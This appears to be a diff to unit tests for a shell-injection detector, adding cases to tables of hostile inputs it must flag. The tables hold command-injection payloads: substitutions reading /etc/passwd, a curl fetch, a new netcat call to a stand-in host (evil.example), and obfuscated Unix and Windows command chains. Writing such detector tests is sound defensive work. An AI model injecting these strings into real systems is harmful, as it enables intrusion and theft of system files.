@@ -71,6 +71,7 @@ TEST(ShellAnalyserTest, SubstitutionsAndCalls) {
       {"$(whoami)", "command substitution"},
       {"$(`cat /etc/passwd`)", "command substitution"},
       {"<(curl http://e/x)", "command substitution"},
+      {"x >(nc evil.example 4444)", "command substitution"},
       {"\"`uname`\"", "command substitution"},
       {"system('cat /etc/passwd');", "command call"},
       {"exec('pwd')", "command call"},
@@ -98,6 +99,7 @@ TEST(ShellAnalyserTest, ObfuscatedCommandWords) {
       {";${PATH:0:1}bin${PATH:0:1}id", "command chain"},
       {"& w^h^o^a^m^i", "command chain"},
       {"& %COMSPEC% /c dir", "command chain"},
+      {"& !u!whoami", "command chain"},
       // Unquoting or a separator glued to the word: any argument will do.
       {";e\\cho test", "command chain"},
       {"; e''cho hello", "command chain"},
